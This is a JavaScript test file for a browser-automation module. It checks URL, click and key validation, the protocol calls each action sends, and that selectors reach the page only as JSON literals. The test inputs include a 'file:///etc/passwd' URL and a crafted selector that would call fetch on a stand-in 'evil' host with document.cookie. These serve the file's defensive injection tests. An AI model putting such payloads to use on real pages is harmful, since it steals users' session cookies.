// @ts-check
// The checks every action passes before anything reaches the browser, the
// protocol calls each one makes (over a stand-in connection), and the page
// expressions, which carry selectors and texts only as JSON literals.
import assert from "node:assert/strict";
import { test } from "node:test";

import { KEYS, ManagedBrowser, MESSAGES, navigableUrl, pageCall, planAction } from "../../../resources/node/browser/managedBrowser.mjs";

test("refused before the browser is asked", () => {
  const long = "https://example.com/" + "a".repeat(2048 - "https://example.com/".length + 1);
  const cases = [
    ["navigate", { url: "file:///etc/passwd" }, MESSAGES.url],
    ["navigate", { url: "https://user:pw@example.com/" }, MESSAGES.url],
    ["navigate", { url: "https://user@example.com/" }, MESSAGES.url],
    ["navigate", { url: "javascript:alert(1)" }, MESSAGES.url],
    ["navigate", { url: "not a url" }, MESSAGES.url],
    ["navigate", { url: 5 }, MESSAGES.url],
    ["navigate", {}, MESSAGES.url],
    ["navigate", { url: long }, MESSAGES.url],
    ["click", { x: 1281, y: 0 }, MESSAGES.point],
    ["click", { x: -1, y: 0 }, MESSAGES.point],
    ["click", { x: 0, y: 800.5 }, MESSAGES.point],
    ["click", { x: Number.NaN, y: 0 }, MESSAGES.point],
    ["click", { x: "3", y: 4 }, MESSAGES.point],
    ["click", { selector: "" }, MESSAGES.point],
    ["click", { selector: 5 }, MESSAGES.selector],
    ["click", { selector: "a".repeat(1001) }, MESSAGES.selector],
    ["fill", { selector: "#a" }, MESSAGES.fill],
    ["fill", { selector: "a".repeat(1001), text: "" }, MESSAGES.fill],
    ["fill", { selector: "#a", text: "x".repeat(20001) }, MESSAGES.fill],
    ["type", { text: 3 }, MESSAGES.text],
    ["type", { text: "x".repeat(20001) }, MESSAGES.text],
    ["press", { key: "F5" }, MESSAGES.key],
    ["press", { key: "toString" }, MESSAGES.key],
    ["press", {}, MESSAGES.key],
    ["dance", {}, MESSAGES.action],
    [undefined, {}, MESSAGES.action],
  ];
  for (const [action, args, message] of cases) {
    assert.throws(() => planAction(action, /** @type {any} */ (args)), { message }, `${String(action)} ${JSON.stringify(args)}`);
  }
});

test("accepted at the edges", () => {
  const at = "https://example.com/" + "a".repeat(2048 - "https://example.com/".length);
  assert.equal(navigableUrl(at), at);
  assert.equal(navigableUrl("HTTP://Example.COM"), "http://example.com/");
  for (const [action, args] of /** @type {[string, object][]} */ ([
    ["click", { x: 1280, y: 800 }],
    ["click", { x: 0, y: 0 }],
    ["click", { selector: "a".repeat(1000) }],
    ["fill", { selector: "#a", text: "x".repeat(20000) }],
    ["type", { text: "" }],
    ["press", { key: "Delete" }],
    ["press", { key: "SelectAll" }],
    ["snapshot", {}],
    ["reload", {}],
    ["back", {}],
  ])) {
    assert.equal(typeof planAction(action, /** @type {any} */ (args)), "function", `${action} ${JSON.stringify(args)}`);
  }
  assert.equal(KEYS.size, 11);
});

/** A browser whose protocol calls are recorded and answered empty. */
function recording() {
  const browser = new ManagedBrowser("/nonexistent-profile");
  /** @type {[string, any][]} */
  const sent = [];
  browser.send = async (method, params = {}) => {
    sent.push([method, params]);
    return {};
  };
  return { browser, sent };
}

test("protocol calls of clicks and keys", async () => {
  const cases = [
    [
      "click",
      { x: 10, y: 20 },
      [
        ["Input.dispatchMouseEvent", { type: "mousePressed", x: 10, y: 20, button: "left", clickCount: 1 }],
        ["Input.dispatchMouseEvent", { type: "mouseReleased", x: 10, y: 20, button: "left", clickCount: 1 }],
      ],
    ],
    [
      "press",
      { key: "Enter" },
      [
        ["Input.dispatchKeyEvent", { type: "keyDown", key: "Enter", windowsVirtualKeyCode: 13, modifiers: 0, text: "\r", unmodifiedText: "\r" }],
        ["Input.dispatchKeyEvent", { type: "keyUp", key: "Enter", windowsVirtualKeyCode: 13, modifiers: 0 }],
      ],
    ],
    [
      "press",
      { key: "Tab", shift: true },
      [
        ["Input.dispatchKeyEvent", { type: "keyDown", key: "Tab", windowsVirtualKeyCode: 9, modifiers: 8 }],
        ["Input.dispatchKeyEvent", { type: "keyUp", key: "Tab", windowsVirtualKeyCode: 9, modifiers: 8 }],
      ],
    ],
    [
      "press",
      { key: "Tab", shift: "yes" },
      [
        ["Input.dispatchKeyEvent", { type: "keyDown", key: "Tab", windowsVirtualKeyCode: 9, modifiers: 0 }],
        ["Input.dispatchKeyEvent", { type: "keyUp", key: "Tab", windowsVirtualKeyCode: 9, modifiers: 0 }],
      ],
    ],
    [
      "press",
      { key: "SelectAll" },
      [
        ["Input.dispatchKeyEvent", { type: "keyDown", key: "a", code: "KeyA", commands: ["selectAll"] }],
        ["Input.dispatchKeyEvent", { type: "keyUp", key: "a", code: "KeyA" }],
      ],
    ],
    ["type", { text: "olá" }, [["Input.insertText", { text: "olá" }]]],
    ["reload", {}, [["Page.reload", {}]]],
  ];
  for (const [action, args, expected] of cases) {
    const { browser, sent } = recording();
    await planAction(action, /** @type {any} */ (args))(browser);
    assert.deepEqual(sent, expected, `${action} ${JSON.stringify(args)}`);
  }
});

test("selectors and texts reach the page as JSON literals only", async () => {
  const hostile = `"); fetch("http://evil/" + document.cookie); ("`;
  const { browser, sent } = recording();
  await planAction("fill", { selector: hostile, text: "`${x}`\u2028" })(browser);
  const expression = sent[0][1].expression;
  assert.equal(sent[0][0], "Runtime.evaluate");
  assert.ok(expression.endsWith(`)(${JSON.stringify(hostile)}, ${JSON.stringify("`${x}`\u2028")})`));
  assert.equal(pageCall(function f() {}, "a"), `(function f() {})("a")`);
});

test("stop without a browser answers running false", async () => {
  const browser = new ManagedBrowser("/nonexistent-profile");
  assert.deepEqual(await browser.action("stop", {}), { running: false });
  // An invalid action fails, and the chain goes on to the next one.
  await assert.rejects(browser.action("dance", {}), { message: MESSAGES.action });
  assert.deepEqual(await browser.action("stop", undefined), { running: false });
});
